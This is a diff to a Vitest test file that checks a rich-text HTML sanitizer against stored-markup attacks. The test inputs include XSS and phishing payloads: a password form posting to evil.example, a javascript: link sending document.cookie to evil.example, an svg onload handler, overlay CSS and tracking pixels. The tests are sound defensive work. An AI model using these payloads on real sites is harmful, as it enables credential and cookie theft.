@@ -1,5 +1,5 @@
 import { render } from '@testing-library/preact';
-import { describe, expect, it } from 'vitest';
+import { afterEach, describe, expect, it } from 'vitest';
 import { RichText, sanitize } from '../../src/ui/RichText';
 
 describe('sanitize', () => {
@@ -17,8 +17,7 @@ describe('sanitize', () => {
   });
 
   it('keeps formatting, inline styles and images', () => {
-    const html =
-      '<p style="color: red;">一<strong>二</strong><em>三</em><br><img src="https://cdn.example/a.jpg" alt="图"></p><ul><li>四</li></ul>';
+    const html = `<p style="color: red;">一<strong>二</strong><em>三</em><br><img src="${location.origin}/media/a.jpg" alt="图"></p><ul><li>四</li></ul>`;
     expect(sanitize(html)).toBe(html);
     expect(sanitize('<img src="/uploads/x.png">')).toBe('<img src="/uploads/x.png">');
   });
@@ -39,6 +38,101 @@ describe('sanitize', () => {
     expect(sanitize('')).toBe('');
     expect(sanitize(undefined)).toBe('');
     expect(sanitize(null)).toBe('');
+  });
+});
+
+// Payloads of a stored-markup probe: each must come out unable to act, track or leave its box.
+describe('stored markup that tries to act or track', () => {
+  afterEach(() => {
+    (globalThis as { MERROWIN_CONFIG?: unknown }).MERROWIN_CONFIG = undefined;
+  });
+
+  const probe = (html: string) => {
+    const box = document.createElement('div');
+    box.innerHTML = sanitize(html);
+    return box;
+  };
+
+  it.each([
+    [
+      'a form posting a typed password away',
+      '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="p"><button formaction="https://evil.example/b">登录</button><textarea></textarea><select><option>1</option></select></form>',
+      '<p>请重新登录</p>',
+    ],
+    [
+      'a full-screen fixed box',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">中奖了</div>',
+      '<div style="inset:0;z-index:99999;background:#fff">中奖了</div>',
+    ],
+    [
+      'a sticky box in capitals',
+      '<div style="color:red; POSITION : Sticky ;top:0">x</div>',
+      '<div style="color:red;top:0">x</div>',
+    ],
+    ['a box moved out by a transform', '<p style="transform: translateY(-500px)">x</p>', '<p>x</p>'],
+    ['a position hidden behind a comment', '<div style="position:/**/fixed">x</div>', '<div>x</div>'],
+    ['a position hidden behind an escape', '<div style="pos\\ition:fixed">x</div>', '<div>x</div>'],
+    [
+      'a tracking background',
+      '<p style="color:red;background:url(https://tracker.example/p.gif)">x</p>',
+      '<p>x</p>',
+    ],
+    [
+      'a tracking picture',
+      '<p>文<img src="https://tracker.example/p.gif?u=1" width="1" height="1"></p>',
+      '<p>文<span class="rich-text__blocked">图片</span></p>',
+    ],
+    [
+      'a picture from another host, with its alt text',
+      '<img src="//cdn.other.example/a.jpg" alt="示意图">',
+      '<span class="rich-text__blocked">示意图</span>',
+    ],
+    [
+      'further sources in srcset',
+      '<img src="/media/a.jpg" srcset="https://tracker.example/a.jpg 2x">',
+      '<img src="/media/a.jpg">',
+    ],
+    [
+      'a video poster and source from elsewhere',
+      '<video poster="https://tracker.example/p.jpg"><source src="https://tracker.example/v.mp4"></video>',
+      '<video><source></video>',
+    ],
+    [
+      'a javascript: link',
+      '<a href="javascript:fetch(\'//evil.example/\'+document.cookie)">点我</a>',
+      '<a>点我</a>',
+    ],
+    ['a javascript: link in entities', '<a href="&#106;avascript:alert(1)">x</a>', '<a>x</a>'],
+    [
+      'an svg with onload',
+      '<svg onload="alert(1)"><circle r="1"></circle></svg>',
+      '<svg><circle r="1"></circle></svg>',
+    ],
+    [
+      'an svg picture from elsewhere',
+      '<svg><image href="https://tracker.example/p.svg"></image></svg>',
+      '<svg><image></image></svg>',
+    ],
+  ])('%s', (_name, input, out) => {
+    expect(sanitize(input)).toBe(out);
+  });
+
+  it('loads pictures from the server and the configured media hosts only', () => {
+    (globalThis as { MERROWIN_CONFIG?: unknown }).MERROWIN_CONFIG = {
+      serverBase: 'https://api.example.com',
+      mediaHosts: 'img.example.com, cdn.example.com:8443',
+    };
+    const srcs = [
+      'https://api.example.com/media/a.jpg',
+      'https://img.example.com/a.jpg',
+      'https://cdn.example.com:8443/b.jpg',
+      '/uploads/c.png',
+      'https://cdn.example.com/port-differs.jpg',
+      'https://evil.img.example.com/d.jpg',
+    ];
+    const box = probe(srcs.map((src) => `<img src="${src}">`).join(''));
+    expect(Array.from(box.querySelectorAll('img'), (i) => i.getAttribute('src'))).toEqual(srcs.slice(0, 4));
+    expect(box.querySelectorAll('.rich-text__blocked')).toHaveLength(2);
   });
 });
 
